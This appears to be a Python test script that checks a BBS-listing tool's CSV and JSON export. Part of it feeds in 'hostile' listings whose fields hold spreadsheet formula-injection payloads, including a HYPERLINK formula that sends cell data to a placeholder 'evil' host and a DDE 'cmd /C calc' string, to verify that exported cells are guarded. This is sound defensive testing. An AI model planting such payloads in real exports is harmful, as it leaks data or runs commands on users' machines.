#!/usr/bin/env python3
"""--list's CSV and JSON read back by Python's csv and json modules; a hostile listing's
CSV cells read as text by a spreadsheet, and back to the listing's text.

Usage: readback.py STORMQUILL
"""
import csv
import datetime
import io
import json
import os
import re
import subprocess
import sys
import tempfile

KEYS = ["board", "sysop", "number1", "speed1", "number2", "speed2", "number3", "speed3",
        "info1", "info2", "info3", "online"]
FORMULA_STARTS = ("=", "+", "-", "@", "\t", "\r")


# The PC's symbols for codes 1 to 31 and 127, where Python's code page 437 has controls.
SYMBOLS = dict(enumerate("\u263a\u263b\u2665\u2666\u2663\u2660\u2022\u25d8\u25cb\u25d9\u2642"
                         "\u2640\u266a\u266b\u263c\u25ba\u25c4\u2195\u203c\u00b6\u00a7\u25ac"
                         "\u21a8\u2191\u2193\u2192\u2190\u221f\u2194\u25b2\u25bc", 1))
SYMBOLS[127] = "\u2302"


def text(raw):
    # The PC's characters as the program shows them: the symbols, the rest as Python's
    # code page 437 has them.
    return "".join(SYMBOLS.get(b) or bytes([b]).decode("cp437") for b in raw)


def modified(path):
    t = int(os.stat(path).st_mtime_ns // 1_000_000_000)
    return datetime.datetime.fromtimestamp(t, datetime.timezone.utc).strftime(
        "%Y-%m-%dT%H:%M:%SZ")


def unguarded(cell):
    """The documented way back: a leading apostrophe dropped."""
    return cell[1:] if cell.startswith("'") else cell


def unescaped_path(cell):
    """The file column's escapes, as JSON's: \\uXXXX and \\\\."""
    return re.sub(r"\\u([0-9a-f]{4})|\\\\", lambda m: chr(int(m.group(1), 16)) if m.group(1)
                  else "\\", cell)


def write(d, name, lines, end=b"\r\n"):
    path = os.path.join(d, name)
    with open(path, "wb") as f:
        f.write(b"".join(line + end for line in lines))
    return path


def readback(binary, failures):
    listings = {
        "Comma.SMQ": [b"Comma, \"Quoted\" BBS", b"Ann; Sysop", b"555-0101010", b"28k8",
                      b"555-0202020", b"14k4", b"", b"", b"Caf\x82 \xb0\xb1\xb2 \xdb\xe1",
                      b"line, \"two\"", b"\x01 \xff end", b"MO-FR 22:00/06:00"],
        "apple.smq": [b"apple"] + [b""] * 11,
        "Lf.SMQ": [b"LF ended", b"Sysop"] + [b""] * 10,
    }
    with tempfile.TemporaryDirectory() as d:
        for name, lines in listings.items():
            write(d, name, lines, b"\n" if name == "Lf.SMQ" else b"\r\n")
        want = sorted(([text(line) for line in lines], os.path.join(d, name))
                      for name, lines in listings.items())
        want.sort(key=lambda e: e[0][0].upper())
        want = [(fields, path, modified(path)) for fields, path in want]

        out = subprocess.run([binary, "--list", "--format=csv", d], capture_output=True,
                             check=True).stdout
        rows = list(csv.reader(io.StringIO(out.decode("utf-8"), newline="")))
        if rows[0] != KEYS + ["file", "modified", "sender", "date"]:
            failures.append(f"csv header: {rows[0]}")
        got = [(row[:12], row[12], row[13]) for row in rows[1:]]
        if got != want:
            failures.append(f"csv rows:\n  got  {got}\n  want {want}")

        out = subprocess.run([binary, "--list", "--format=json", d], capture_output=True,
                             check=True).stdout
        entries = json.loads(out.decode("utf-8"))
        got = []
        for e in entries:
            fields = [e["board"], e["sysop"]]
            for line in e["lines"]:
                fields += [line["number"], line["speed"]]
            fields += e["info"] + [e["online"]]
            got.append((fields, e["file"], e["modified"]))
            if sorted(e) != ["board", "date", "file", "info", "lines", "modified", "online",
                             "sender", "sysop"]:
                failures.append(f"json members: {sorted(e)}")
        if got != want:
            failures.append(f"json entries:\n  got  {got}\n  want {want}")


def hostile(binary, failures):
    """Uploads from strangers: no cell of theirs reaches a spreadsheet as a formula."""
    listings = {
        "=x.SMQ": [b"=HYPERLINK(\"http://evil/\"&A1,\"click\")", b"+1+cmd|' /C calc'!A0",
                   b"-2+3", b"@SUM", b"'=already", b"=1", b"+49 30", b"-", b"@", b"\t=tab",
                   b"\r=cr", b"=\"q\",x"],
        "-dash.SMQ": [b"@Board"] + [b"-"] * 11,
        "ctl\n\t\\.SMQ": [b"Ctl board"] + [b""] * 11,
    }
    with tempfile.TemporaryDirectory() as d:
        for name, lines in listings.items():
            write(d, name, lines)
        names = sorted(listings)
        # Named as they are, from inside the folder: the file column starts with the name.
        for raw in (False, True):
            args = [binary, "--list", "--format=csv"] + (["--csv-raw"] if raw else []) + \
                ["--"] + names
            out = subprocess.run(args, capture_output=True, cwd=d, check=True).stdout
            rows = list(csv.reader(io.StringIO(out.decode("utf-8"), newline="")))[1:]
            if len(rows) != len(listings):
                failures.append(f"hostile csv: {len(rows)} rows, want {len(listings)}")
                continue
            for row in rows:
                name = unescaped_path(unguarded(row[12]))
                if name not in listings:
                    failures.append(f"hostile csv: file column {row[12]!r} reads back as "
                                    f"{name!r}")
                    continue
                want = [text(line) for line in listings[name]] + [name,
                                                                  modified(os.path.join(d, name))]
                back = [unguarded(c) if not raw else c for c in row[:12]] + [name, row[13]]
                if back != want:
                    failures.append(f"hostile csv (raw={raw}) does not read back:\n"
                                    f"  got  {back}\n  want {want}")
                for cell in row:
                    if not raw and cell.startswith(FORMULA_STARTS):
                        failures.append(f"hostile csv: a cell starts unguarded: {cell!r}")
            if raw and not any(c.startswith("=") for row in rows for c in row):
                failures.append("--csv-raw: the cells are not as they are")


def main():
    binary = sys.argv[1]
    failures = []
    readback(binary, failures)
    hostile(binary, failures)
    for f in failures:
        print(f, file=sys.stderr)
    print("csv and json read back" if not failures else "FAILED")
    return 1 if failures else 0


if __name__ == "__main__":
    sys.exit(main())
